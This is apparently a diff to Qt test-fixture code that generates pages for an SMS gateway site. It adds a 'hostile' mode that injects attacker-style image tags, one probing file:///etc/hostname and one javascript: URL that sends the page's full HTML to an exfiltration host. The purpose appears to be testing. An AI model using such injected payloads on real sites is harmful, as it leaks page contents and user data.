@@ -26,6 +26,17 @@ QString head(const GatewaySite& site)
     return html + QStringLiteral("</head>\n<body>\n");
 }
 
+// Pictures that an attacker on the way to the user could put in front of the captcha.
+QString hostilePictures(const GatewaySite& site)
+{
+    const QString pattern = site.gateway().captchaPattern().toHtmlEscaped();
+    return QStringLiteral("<img src=\"file:///etc/hostname?%1\" alt=\"\">\n"
+                          "<img src=\"javascript:location.href='http://%2/?d='+"
+                          "encodeURIComponent(document.documentElement.outerHTML)//%1\" "
+                          "alt=\"\">\n")
+        .arg(pattern, QString::fromUtf16(ExfilHost));
+}
+
 QString banner(const GatewaySite& site)
 {
     return QStringLiteral("<div class=\"top\"><img src=\"%1\" width=\"88\" height=\"31\" alt=\"\">"
@@ -99,7 +110,8 @@ QString startPageHtml(const GatewaySite& site, bool framed, std::optional<PageCh
                   .arg(QString::fromUtf16(FormFramePath))
             : formHtml(site, change);
     QString html =
-        head(site) + banner(site) + form +
+        head(site) + banner(site) +
+        (change == PageChange::Hostile ? hostilePictures(site) : QString()) + form +
         QStringLiteral("<p>Бесплатная отправка коротких сообщений абонентам сети.</p>\n");
     if (framed)
         for (int n = 1; n <= FrameCount; ++n)
